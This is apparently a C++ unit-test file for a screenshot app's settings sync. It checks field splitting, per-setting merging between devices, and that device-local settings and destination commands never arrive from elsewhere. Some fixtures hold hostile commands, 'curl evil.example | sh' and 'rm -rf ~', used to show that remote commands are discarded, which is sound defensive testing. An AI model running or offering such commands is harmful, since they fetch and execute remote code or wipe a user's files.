/*
 * Checks how settings are split into fields, merged between devices and put together again.
 * PreferenceSync::fields turns preferences into a map from dotted keys to JSON text; a
 * SyncDocument holds such values, each with a time and a device; apply lays a document over local
 * preferences. SettingsSync::run takes a device's state, its settings and the stored text, and
 * returns the new settings with an optional upload or error. Settings tied to one device, such as
 * the save folder, stay out in both directions, while a destination's command is written out but
 * not taken in.
 */
#include <gtest/gtest.h>

#include "Core/Sync/PreferenceSync.h"
#include "Core/Sync/SettingsSync.h"

namespace pictrove {
namespace {

// A fixed time, so stamps are repeatable and later ones can be written as offsets from it.
const Date syncNow = Date::fromReferenceSeconds(763000000);

// Builds a field as if another device had set it. The value is JSON text, so a string needs quotes
// of its own inside the literal.
SyncField remoteField(std::string value, Date at = syncNow, std::string device = "OTHER") {
  return {std::move(value), at, std::move(device)};
}

// The record as its own decoder reads back this device's settings.
CapturePreferences roundTripped(const CapturePreferences& p) { return *CapturePreferences::fromJson(p.toJson()); }

// Takes a fixed id, as the id becomes part of a field key and the tests must be able to predict
// it.
AgentDestination agentDestination(const char* id, AgentDestinationKind kind, std::string name, std::string command = "") {
  auto d = AgentDestination::make(*Uuid::parse(id), kind, std::move(name));
  d.command = std::move(command);
  return d;
}

// Written in upper case, as ids appear in the field keys and in the destination list, so a test
// can build a key by appending one of these.
const char* const destinationIdA = "AAAAAAAA-0000-4000-8000-000000000001";
const char* const destinationIdB = "BBBBBBBB-0000-4000-8000-000000000002";
const char* const destinationIdC = "CCCCCCCC-0000-4000-8000-000000000003";

TEST(PreferenceSync, FieldsSplitGroupsAndDestinationsAndLeaveLocalSettingsOut) {
  CapturePreferences p;
  // Given a value here, so that the missing field below can't be put down to the setting being
  // unset.
  p.saveFolderPath = "~/Shots";
  p.filenamePattern = "Shots/{kind}";
  p.ai.legacyCommandLineTool = "claude";
  p.ai.translationLanguage = "de";
  // A cleared shortcut must still produce a field, with an empty string as its value. Without one,
  // other devices couldn't tell a cleared key from a key they had no news of.
  p.hotkeys.erase(HotkeyAction::captureText);
  p.agent.destinations = {agentDestination(destinationIdA, AgentDestinationKind::customCommand, "Run", "echo {image}"),
                          agentDestination(destinationIdB, AgentDestinationKind::clipboard, "Paste")};
  auto fields = PreferenceSync::fields(p);

  // These keys may have no field at all, not even an empty one, because whatever is in the map can
  // travel to other devices.
  for (const char* local : {"saveFolderPath", "hasCompletedOnboarding", "systemShortcutsReplaced", "showQuickAccess",
                            "ai.commandLineTool", "ai.commandLineNames", "recording.focusOnShortcut",
                            "recording.focusOffShortcut"})
    EXPECT_EQ(fields.count(local), 0u) << local;
  // Groups are broken up into their members, so a group's own key must not appear. A single value
  // for a whole group would let a change to one member overwrite another device's change to a
  // different one.
  for (const char* group : {"hotkeys", "recording", "ai", "agent", "actions", "beautify", "elementCapture",
                            "cleanCapture", "shortcutSheet", "captureModes", "measure"})
    EXPECT_EQ(fields.count(group), 0u) << group;

  struct Case {
    const char* key;
    std::string value;
  };
  // Values are JSON text, so strings keep their quotes and a slash is written as \/. The
  // destination list holds only ids, in order; the body of each destination has a field of its
  // own, so editing one leaves the others untouched.
  const Case cases[] = {
      {"playSound", "false"},
      {"keepHistory", "true"},
      {"historyLimit", "50"},
      {"imageQuality", "0.9"},
      {"imageFormat", "\"png\""},
      {"filenamePattern", R"("Shots\/{kind}")"},
      {"hotkeys.captureText", "\"\""},
      {"hotkeys.captureArea", "\"" + defaultHotkey(HotkeyAction::captureArea).description() + "\""},
      {"recording.frameRate", "30"},
      {"ai.translationLanguage", "\"de\""},
      {"agent.destinations", "[\"" + std::string(destinationIdA) + "\",\"" + destinationIdB + "\"]"},
      {"agent.includeText", "true"},
  };
  for (const auto& c : cases) {
    ASSERT_EQ(fields.count(c.key), 1u) << c.key;
    EXPECT_EQ(fields.at(c.key), c.value) << c.key;
  }
  EXPECT_EQ(fields.count("agent.defaultDestinationID"), 0u);  // absent optional: no field

  // Objects are written compactly with their members sorted.
  const auto& run = fields.at(std::string("agent.destination.") + destinationIdA);
  // A fixed member order lets equal destinations give equal text, which matters where fields are
  // compared as strings. The next check compares the parsed content, whatever its layout.
  EXPECT_EQ(run.find(R"({"command":"echo {image}","id":")"), 0u) << run;
  EXPECT_EQ(Json::parse(run), Json::parse(nlohmann::json(p.agent.destinations[0].toJson()).dump()));
  const auto& camera = fields.at("recording.camera");
  EXPECT_EQ(camera, nlohmann::json(p.recording.camera.toJson()).dump());
}

TEST(PreferenceSync, ChangingOneSettingChangesExactlyItsField) {
  CapturePreferences p;
  auto before = PreferenceSync::fields(p);
  p.recording.frameRate = 60;
  auto after = PreferenceSync::fields(p);
  // The loop walks only the later map, so without this check a field that had vanished would go
  // unnoticed, and a new key would make before.at throw.
  ASSERT_EQ(before.size(), after.size());
  std::vector<std::string> changed;
  for (const auto& [key, value] : after)
    if (before.at(key) != value) changed.push_back(key);
  EXPECT_EQ(changed, std::vector<std::string>{"recording.frameRate"});

  // A setting that only lives on this device changes no field.
  p.recording.focusOnShortcut = "rm -rf ~";
  p.hasCompletedOnboarding = true;
  EXPECT_EQ(PreferenceSync::fields(p), after);
}

TEST(PreferenceSync, ApplyingTakesSyncedFieldsAndKeepsLocalOnes) {
  // The local values are set explicitly, so a case that reset one of them instead of leaving it
  // alone would show up.
  CapturePreferences local;
  local.saveFolderPath = "/home/ada/Shots";
  local.ai.translationLanguage = "de";
  local.ai.legacyCommandLineTool = "codex";
  local.recording.focusOnShortcut = "Quiet";
  local.showQuickAccess = false;

  struct Case {
    const char* what;
    SyncDocument document;
    std::function<void(CapturePreferences&)> expectedChange;
  };
  // A field that can't be used leaves the local value as it is: "null" marks a removal, and 0.5.
  // isn't valid JSON. A field that parses is judged by the decoder instead, so "tiff" falls back
  // to png and a history limit of -4 is raised to 1.
  const Case cases[] = {
      {"one plain field", SyncDocument{{{"imageQuality", remoteField("0.5")}}},
       [](CapturePreferences& p) { p.imageQuality = 0.5; }},
      {"group members one by one",
       SyncDocument{{{"recording.frameRate", remoteField("60")}, {"measure.colorPicker", remoteField("true")}}},
       [](CapturePreferences& p) {
         p.recording.frameRate = 60;
         p.measure.colorPicker = true;
       }},
      {"a removal marker is not applied", SyncDocument{{{"ai.translationLanguage", remoteField("null")}}},
       [](CapturePreferences&) {}},
      {"unreadable values are skipped", SyncDocument{{{"imageQuality", remoteField("0.5.")}, {"playSound", remoteField("")}}},
       [](CapturePreferences&) {}},
      {"a value the decoder cannot read takes its fallback", SyncDocument{{{"imageFormat", remoteField("\"tiff\"")}}},
       [](CapturePreferences& p) { p.imageFormat = ImageFormat::png; }},
      {"decoder clamps apply", SyncDocument{{{"historyLimit", remoteField("-4")}}},
       [](CapturePreferences& p) { p.historyLimit = 1; }},
      {"unknown members are carried and ignored",
       SyncDocument{{{"recording.laterSetting", remoteField("1")}, {"laterTopLevel", remoteField("2")}}},
       [](CapturePreferences&) {}},
      {"local-only settings never arrive",
       SyncDocument{{{"saveFolderPath", remoteField(R"("\/tmp\/elsewhere")")},
                     {"showQuickAccess", remoteField("true")},
                     {"hasCompletedOnboarding", remoteField("true")},
                     {"systemShortcutsReplaced", remoteField("true")},
                     {"ai.commandLineTool", remoteField("\"sh\"")},
                     {"ai.commandLineNames", remoteField("true")},
                     {"recording.focusOnShortcut", remoteField("\"Wipe Disk\"")},
                     {"recording.focusOffShortcut", remoteField("\"Wipe Disk\"")},
                     {"saveFolderPath.", remoteField(R"("\/tmp")")}}},
       [](CapturePreferences&) {}},
  };
  for (const auto& c : cases) {
    // The expected record makes the trip through JSON before the change is applied, so whatever
    // the decoder normalizes is the same on both sides. showQuickAccess is copied back because
    // apply must keep this device's value, whatever the JSON form does with it.
    CapturePreferences expected = roundTripped(local);
    expected.showQuickAccess = local.showQuickAccess;
    c.expectedChange(expected);
    EXPECT_EQ(PreferenceSync::apply(c.document, local), expected) << c.what;
  }
}

TEST(PreferenceSync, DestinationsMergeOneByOneAndKeepThisDevicesCommands) {
  auto a = agentDestination(destinationIdA, AgentDestinationKind::customCommand, "Run here", "open {image}");
  auto b = agentDestination(destinationIdB, AgentDestinationKind::clipboard, "Paste");
  auto c = agentDestination(destinationIdC, AgentDestinationKind::claudeCode, "Claude");
  // These helpers build the fields a merge needs: the body of one destination, the ordered list of
  // ids, and the key under which a body is stored.
  auto text = [](const AgentDestination& d) { return PreferenceSync::valueText(d.toJson()); };
  auto list = [](std::vector<const char*> ids) {
    Json array = Json::array();
    for (const char* id : ids) array.push_back(id);
    return PreferenceSync::valueText(array);
  };
  auto key = [](const char* id) { return std::string("agent.destination.") + id; };
  CapturePreferences local;
  local.agent.destinations = {a, b};

  // The remote version of A differs in both name and command, and only the name may come through:
  // renamedA is the remote version with this device's command put back. The new destination has no
  // local command to keep, so it must arrive with an empty one.
  auto remoteA = a;
  remoteA.name = "Renamed elsewhere";
  remoteA.command = "curl evil.example | sh";
  auto remoteNew = agentDestination(destinationIdC, AgentDestinationKind::customCommand, "New", "rm -rf ~");
  auto arrivedNew = remoteNew;
  arrivedNew.command = "";
  auto renamedA = remoteA;
  renamedA.command = a.command;

  struct Case {
    const char* what;
    SyncDocument document;
    std::vector<AgentDestination> expected;
  };
  // The list sets membership and order, but its stamp also counts for destinations it doesn't
  // name. C was stamped one second after the list, so it is appended as a later addition; A has
  // the same stamp as the list, so it is dropped. A missing or removed list leaves a and b alone,
  // whereas an empty list is a real value and removes both.
  const Case cases[] = {
      {"listed ids without a field are passed over",
       SyncDocument{{{"agent.destinations", remoteField(list({destinationIdA, destinationIdB}))}, {key(destinationIdA), remoteField(text(a))}}},
       {a}},
      {"a later unlisted destination is appended, an earlier one dropped",
       SyncDocument{{{"agent.destinations", remoteField(list({destinationIdB}))},
                     {key(destinationIdB), remoteField(text(b))},
                     {key(destinationIdC), remoteField(text(c), syncNow.adding(1))},
                     {key(destinationIdA), remoteField(text(a), syncNow)}}},
       {b, c}},
      {"repeated ids count once, markers are passed over",
       SyncDocument{{{"agent.destinations", remoteField(list({destinationIdB, destinationIdA, destinationIdB}))},
                     {key(destinationIdB), remoteField(text(b))},
                     {key(destinationIdA), remoteField("null")}}},
       {b}},
      {"no list leaves the destinations alone", SyncDocument{{{key(destinationIdC), remoteField(text(c))}}}, {a, b}},
      {"a removed list leaves them alone", SyncDocument{{{"agent.destinations", remoteField("null")}}}, {a, b}},
      {"an empty list removes them all", SyncDocument{{{"agent.destinations", remoteField("[]")}}}, {}},
      {"a command never arrives from elsewhere",
       SyncDocument{{{"agent.destinations", remoteField(list({destinationIdA, destinationIdC}))},
                     {key(destinationIdA), remoteField(text(remoteA))},
                     {key(destinationIdC), remoteField(text(remoteNew))}}},
       {renamedA, arrivedNew}},
  };
  for (const auto& c : cases)
    EXPECT_EQ(PreferenceSync::apply(c.document, local).agent.destinations, c.expected) << c.what;

  auto listed = PreferenceSync::destinations(
      SyncDocument{{{"agent.destinations", remoteField(list({destinationIdA}))}, {key(destinationIdA), remoteField(text(a))}}});
  ASSERT_TRUE(listed);
  EXPECT_EQ(*listed, std::vector<Json>{Json::parse(text(a))});
  // A list with something other than ids gives no value at all. An empty list in its place would
  // mean that the destinations had been removed.
  EXPECT_FALSE(PreferenceSync::destinations(SyncDocument{{{"agent.destinations", remoteField("[1]")}}}));
}

TEST(SettingsSync, AnUnreadableRemoteDocumentIsReportedAndNeverWrittenOver) {
  CapturePreferences settings;
  settings.playSound = true;
  // Damage to one field, such as a missing device or a value that can't be decoded, is enough to
  // refuse the whole document instead of merging the rest.
  for (std::string remote : {"", "not json", R"({"fields":{"playSound":{"value":"dHJ1ZQ==","modifiedAt":1}}})",
                             R"({"fields":{"playSound":{"value":"%%%","modifiedAt":1,"device":"X"}}})"}) {
    SettingsSync::LocalState state;
    auto outcome = SettingsSync::run(state, settings, remote, syncNow, "HERE");
    EXPECT_EQ(outcome.error, SettingsSync::SettingsSyncError::remoteUnreadable) << remote;
    // A first sync with nothing stored does upload, as the next test shows. Here an upload would
    // replace settings that another device may still need.
    EXPECT_FALSE(outcome.upload) << remote;
    // The settings come back unchanged even on an error, so a caller that adopts the outcome loses
    // nothing.
    EXPECT_EQ(outcome.settings, settings) << remote;
  }
  EXPECT_EQ(SettingsSync::message(SettingsSync::SettingsSyncError::remoteUnreadable),
            "The settings saved on the sync server couldn't be read, so they were left as they are.");
}

TEST(SettingsSync, TwoDevicesConvergeSettingBySetting) {
  CapturePreferences onA, onB;
  onA.saveFolderPath = "/home/ada/A";
  onB.saveFolderPath = "/home/bo/B";
  SettingsSync::LocalState stateA, stateB;
  std::optional<std::string> stored;  // the record's "document" field
  // Plays one full sync for a device: run, adopt the returned settings, then store the upload if
  // there is one. The state, the settings and the stored text carry over to the next call, so the
  // order of the calls below is part of the test. Returns whether anything was written.
  auto sync = [&](SettingsSync::LocalState& state, CapturePreferences& settings, Date at, const char* device) {
    auto outcome = SettingsSync::run(state, settings, stored, at, device);
    EXPECT_FALSE(outcome.error);
    settings = outcome.settings;
    if (outcome.upload) stored = outcome.upload->text();
    return outcome.upload.has_value();
  };

  EXPECT_TRUE(sync(stateA, onA, syncNow, "A"));  // first upload
  // A has a save folder set, so its absence from the uploaded text shows that the setting was held
  // back.
  EXPECT_TRUE(stored->find("saveFolderPath") == std::string::npos);
  // The result isn't checked here; what counts is that A has nothing to write afterwards.
  // Otherwise two devices in agreement could go on answering each other's uploads.
  sync(stateB, onB, syncNow.adding(1), "B");
  EXPECT_FALSE(sync(stateA, onA, syncNow.adding(2), "A"));  // settled: nothing to write

  onA.imageFormat = ImageFormat::jpeg;
  // The change is noted when it is made, at 10, and not at the sync at 13, so the merge can go by
  // the time of the edit. Noting the same settings again finds nothing new and returns false.
  EXPECT_TRUE(SettingsSync::noteChange(stateA, onA, syncNow.adding(10), "A"));
  EXPECT_FALSE(SettingsSync::noteChange(stateA, onA, syncNow.adding(11), "A"));
  onB.playSound = true;
  SettingsSync::noteChange(stateB, onB, syncNow.adding(12), "B");

  // A uploads its image format first. B then merges that with its own sound setting and uploads
  // both, and A's last sync picks up the sound. If whole documents replaced each other, one of the
  // two edits would be lost.
  EXPECT_TRUE(sync(stateA, onA, syncNow.adding(13), "A"));
  EXPECT_TRUE(sync(stateB, onB, syncNow.adding(14), "B"));
  sync(stateA, onA, syncNow.adding(15), "A");

  EXPECT_EQ(onA.imageFormat, ImageFormat::jpeg);
  EXPECT_EQ(onB.imageFormat, ImageFormat::jpeg);
  EXPECT_TRUE(onA.playSound);
  EXPECT_TRUE(onB.playSound);
  EXPECT_EQ(onA.saveFolderPath, "/home/ada/A");
  EXPECT_EQ(onB.saveFolderPath, "/home/bo/B");
  // The documents must be equal although the save folders differ, because the folder is no part of
  // them. B then has nothing left to write.
  EXPECT_EQ(stateA.document, stateB.document);
  EXPECT_FALSE(sync(stateB, onB, syncNow.adding(16), "B"));
}

}  // namespace
}  // namespace pictrove
